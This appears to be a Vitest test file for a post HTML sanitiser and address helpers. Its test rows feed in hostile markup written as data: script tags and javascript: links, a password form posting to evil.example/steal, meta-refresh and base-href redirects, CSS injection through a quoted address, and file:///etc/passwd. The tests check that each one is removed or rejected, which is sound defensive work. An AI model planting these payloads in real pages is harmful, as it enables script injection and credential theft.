/*
 * Checks the four functions of the post HTML module by giving them literal markup or addresses and
 * comparing the result with the exact text expected. Most cases are table rows of input and
 * result, so a new rule is covered by adding a row. The sanitiser cases share one purifier, whose
 * hook is added at its first use and stays for the cases after it. The other three functions
 * depend on their arguments alone.
 */
import { describe, expect, it } from 'vitest';
import { cssBackgroundImage, isPostPictureAddress, openableAddress, sanitizePostHtml } from './post-html';

// These run in a real browser (vitest.config.ts): the sanitiser's rules hold only on a real DOM.
describe('sanitizePostHtml', () => {
  // Some rows lose an element but keep its text, others lose both: the form leaves "Mot de passe
  // OKat", while the script or the SVG leaves nothing of its own.
  it.each([
    ['a script, its text with it', '<p>a<script>window.__hacked=1</script>b</p>', '<p>ab</p>'],
    [
      'a form, its controls and their submit addresses; their text stays',
      '<form action="https://evil.example/steal" method="post"><label>Mot de passe <input type="password" name="pw">' +
        '</label><button formaction="https://evil.example/b">OK</button><select><option>a</option></select>' +
        '<textarea>t</textarea></form>',
      'Mot de passe OKat',
    ],
    ['a form around text', '<form action="https://evil.example/steal"><b>Gagnez</b></form>', '<b>Gagnez</b>'],
    [
      'a source set beside the picture address',
      '<img src="https://img.example/a.png" srcset="https://evil.example/a.png 2x, http://evil.example/b.png 3x" alt="a">',
      '<img src="https://img.example/a.png" alt="a">',
    ],
    [
      'a picture element and its sources',
      '<picture><source srcset="https://evil.example/s.png"><img src="https://img.example/p.png"></picture>',
      '<img src="https://img.example/p.png">',
    ],
    [
      'classes, ids, names, styles and data attributes',
      '<p class="ion-page failed" id="Capacitor" name="webkit" style="position:fixed" data-x="1">t</p>',
      '<p>t</p>',
    ],
    [
      'picture addresses other than https, in their parsed form',
      '<img src="http://img.example/a.png"><img src="/v3/media/a.png"><img src="data:image/png;base64,AA">' +
        '<img src=" https://img.example/a b.png ">',
      '<img><img><img><img src="https://img.example/a%20b.png">',
    ],
    [
      'script links, and what a sound link may not carry',
      '<a href="javascript:window.__hacked=1">j</a><a href="https://example.com/x" target="_top" ping="https://evil.example">x</a>',
      '<a>j</a><a href="https://example.com/x" rel="noopener noreferrer">x</a>',
    ],
    [
      'image maps',
      '<map name="m"><area href="https://evil.example" shape="rect"></map><img usemap="#m" ismap src="https://img.example/a.png">',
      '<img src="https://img.example/a.png">',
    ],
    ['SVG and MathML', '<svg><a href="https://example.com"><text>s</text></a></svg><math><mi>x</mi></math>', ''],
    [
      'frames, plugins and players',
      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">' +
        '<video poster="https://evil.example/p.png" src="x"></video><audio src="x"></audio>',
      '',
    ],
    [
      'a background address',
      '<table background="https://evil.example/bg.png"><tr><td>c</td></tr></table>',
      '<table><tbody><tr><td>c</td></tr></tbody></table>',
    ],
    [
      'dialogs, popovers and custom element names',
      '<dialog open>Session expirée</dialog><div popover>p</div><button popovertarget="x">b</button><p is="tm-login">x</p>',
      '<div>p</div>b<p>x</p>',
    ],
    [
      'page directives and style sheets',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">' +
        '<link rel="stylesheet" href="https://evil.example/s.css"><style>body{display:none}</style>',
      '',
    ],
  ])('drops %s', (_label, dirty, expected) => {
    // The serialised markup is compared, so the expected text must follow what the parser writes:
    // the table gains a `tbody` that its input lacks, and the space in "a b.png" comes back as
    // %20.
    expect(sanitizePostHtml(dirty)).toBe(expected);
  });

  it('keeps text markup, links and https pictures as written', () => {
    const html =
      '<h2>Soldes</h2><p>Lisez le <a href="https://example.com/guide" title="Guide">guide</a>, <em>vite</em>.</p>' +
      '<ul><li><strong>un</strong></li></ul><img src="https://img.example/banner.png" alt="banner" width="300">';
    // The one difference from the input is `rel`: the purifier's hook sets it after the link's own
    // attributes are done, so it stands last.
    expect(sanitizePostHtml(html)).toBe(
      '<h2>Soldes</h2><p>Lisez le <a href="https://example.com/guide" title="Guide" rel="noopener noreferrer">guide</a>, ' +
        '<em>vite</em>.</p><ul><li><strong>un</strong></li></ul><img src="https://img.example/banner.png" alt="banner" width="300">',
    );
  });
});

describe('cssBackgroundImage', () => {
  it.each([
    ['https://cdn.example.com/a.png', 'url("https://cdn.example.com/a.png")'],
    ['/v3/media/a.svg', 'url("/v3/media/a.svg")'],
    ['HTTP://cdn.example.com/a.png', 'url("HTTP://cdn.example.com/a.png")'],
    // Quotes, backslashes and line breaks cannot end the quoted address.
    [
      'https://x.example.com/a.png");background:red;("',
      'url("https://x.example.com/a.png\\22 );background:red;(\\22 ")',
    ],
    ['https://x.example.com/a\\b\n.png', 'url("https://x.example.com/a\\5c b\\a .png")'],
    ['', ''],
    ['   ', ''],
    [undefined, ''],
    [null, ''],
    ['javascript:alert(1)', ''],
    ['data:image/svg+xml,<svg/>', ''],
  ])('%j gives %j', (address, expected) => {
    // A quote is code 34, hex 22, so it becomes a backslash, 22 and a space; a line feed, code 10,
    // becomes a backslash, a and a space. The scheme is lowercased for the check alone, so "HTTP:"
    // passes and keeps its capitals.
    expect(cssBackgroundImage(address)).toBe(expected);
  });
});

describe('openableAddress', () => {
  it.each([
    ['https://example.com/a?b=1', 'https://example.com/a?b=1'],
    // Handed on in the parsed, normalised form.
    ['  http://example.com  ', 'http://example.com/'],
    ['HTTPS://Example.COM/a b', 'https://example.com/a%20b'],
    ['https://example.com/a/../b', 'https://example.com/b'],
    ['mailto:aide@example.com', 'mailto:aide@example.com'],
    ['tel:+33123456789', 'tel:+33123456789'],
    ['java\tscript:alert(1)', null],
    [' javascript:alert(1)', null],
    ['vbscript:x', null],
    ['file:///etc/passwd', null],
    ['//example.com/a', null],
    ['#top', null],
    [null, null],
  ])('%j gives %j', (href, expected) => {
    // Parsing drops the tab in "java\tscript:", which leaves a `javascript:` scheme, so the check
    // must look at the parsed protocol and not at the raw text. "#top" means nothing without a
    // base address, so it gives null.
    expect(openableAddress(href)).toBe(expected);
  });
});

describe('isPostPictureAddress', () => {
  it.each([
    ['https://cdn.example.com/a.png', true],
    ['http://cdn.example.com/a.png', false],
    ['http://app.test/v3/media/a.svg', true],
    ['/v3/media/a.svg', false],
    ['data:image/png;base64,AAAA', false],
    ['', false],
    [null, false],
  ])('%j: %j', (src, expected) => {
    // The origin given here is what lets the http address on app.test through while the other http
    // address fails. It does not complete a relative path, so "/v3/media/a.svg" stays false.
    expect(isPostPictureAddress(src, 'http://app.test')).toBe(expected);
  });
});
